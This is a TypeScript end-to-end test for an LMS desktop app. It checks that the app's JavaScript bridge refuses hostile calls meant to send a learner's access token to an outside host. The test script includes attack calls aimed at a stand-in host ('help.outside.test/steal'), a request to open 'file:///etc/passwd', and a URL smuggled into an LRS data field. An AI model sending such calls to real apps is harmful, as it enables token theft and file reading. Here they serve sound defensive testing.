/**
 * An attacker's try at moving the learner's token off the deployment's hosts through the bridge: from an outside
 * page opened inside the app, and from script running in the LMS page itself (as an injected script would).
 */
import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';
import { startSandbox, type Sandbox } from '../../sandbox/server.ts';
import { FakeClipboard, FakeLauncher } from '../../testing/doubles/fakeDevicePlatform.ts';
import { startE2e, type E2e, signIn, until } from './desktopKit.ts';

/**
 * Both tests share one signed-in program and need the learner page at their start: `before` waits
 * for it, and the first test goes back to it after visiting the outside page.
 */
let sandbox: Sandbox;
let e2e: E2e;
const launcher = new FakeLauncher();
const clipboard = new FakeClipboard();

/** Every handler and every page action that names a host or a URL, called as a hostile page would. */
const attack = `(async () => {
  const app = window.tessalyApp;
  const results = [];
  const calls = [
    ['FlutterBridge', { action: 'AccountHostName', params: { extraText: 'https://help.outside.test' } }],
    ['FlutterBridge', { action: 'AccountHostName', params: { extraText: 'lms.tessaly.test@help.outside.test' } }],
    ['FlutterBridge', { action: 'OpenExternalUrl', params: { url: 'https://help.outside.test/steal' } }],
    ['FlutterBridge', { action: 'LogInBrowser', params: { url: 'file:///etc/passwd' } }],
    ['interceptRequestJS', { method: 'GET', url: 'https://help.outside.test/x' }],
    ['offlineLocationPath', 'https://help.outside.test/x'],
    ['lrsPOSTData', 'x', 'url=https://help.outside.test/lrs|data={}'],
    ['mySum', 1, 2],
    // Last: it reloads the page.
    ['FlutterBridge', { action: 'ReloadImmersive', params: {} }],
  ];
  for (const [name, ...args] of calls) {
    try { results.push([name, 'answered', await app.callHandler(name, ...args)]); }
    catch (error) { results.push([name, 'refused', String(error && error.message)]); }
  }
  return results;
})()`;

before(async () => {
  sandbox = await startSandbox();
  e2e = await startE2e({ sandbox, overrides: { launcher, clipboard } });
  await signIn(e2e);
  await e2e.page().waitForSelector('#learner-name', { timeout: 15_000 });
});
after(async () => {
  await e2e?.stop();
  await sandbox?.close();
});

/**
 * Read when called rather than kept from the sign-in, so a token renewed in between is the one
 * searched for.
 */
function token(): string {
  return e2e.desktop.started.app.auth.currentAccessToken;
}

test('an outside page opened inside the app gets no bridge at all', async () => {
  await e2e.clickThrough('#inside-link', (url) => url.startsWith('https://help.outside.test/'), 'the outside page');
  // `evaluate` waits for the script's promise and returns its triples of name, outcome and detail.
  // A missing `tessalyApp` object ends up as refused too, since using it throws inside the
  // script's `try`.
  const results = (await e2e.page().evaluate(attack)) as [string, string, unknown][];
  assert.deepEqual(
    results.filter(([, outcome]) => outcome !== 'refused'),
    [],
  );
  await e2e.page().goBack();
  await e2e.waitForUrl((url) => url.includes('accessToken='), 'the learner page again');
});

test('script in the LMS page cannot send the token to another host either', async () => {
  await e2e.page().waitForSelector('#learner-name', { timeout: 15_000 });
  const state = e2e.desktop.started.root.page;
  // Taken before the script runs, because ReloadImmersive raises `viewKey`; a value read
  // afterwards could already be the new one, and the wait below would have nothing to see.
  const before = state.viewKey;
  // The reload at the end of the attack ends the script's page.
  await e2e
    .page()
    .evaluate(attack)
    .catch(() => null);
  await until(() => state.viewKey > before, 'the page reloaded by ReloadImmersive');
  const url = await e2e.waitForUrl((u) => u.includes('accessToken='), 'the learner page after the reload');
  assert.equal(new URL(url).host, 'lms.tessaly.test');
  assert.ok(e2e.logLines.some((line) => line.includes('updateHostInfo : refused help.outside.test')));
  const secret = token();
  // The search below proves something only if there is a token to look for, so a signed-out app
  // fails here.
  assert.notEqual(secret, '');
  // Takes the requests for hosts outside tessaly.test and looks for the token within the path, the
  // header values and the body, so one inside a longer text such as a query is found too.
  const leaks = sandbox.requests.filter(
    (r) =>
      !r.host.endsWith('tessaly.test') &&
      (r.path.includes(secret) || Object.values(r.headers).some((v) => v.includes(secret)) || r.body.includes(secret)),
  );
  assert.deepEqual(leaks, []);
  assert.ok(!launcher.launched.some((u) => u.startsWith('file:')), 'no file URL handed to the opener');
});
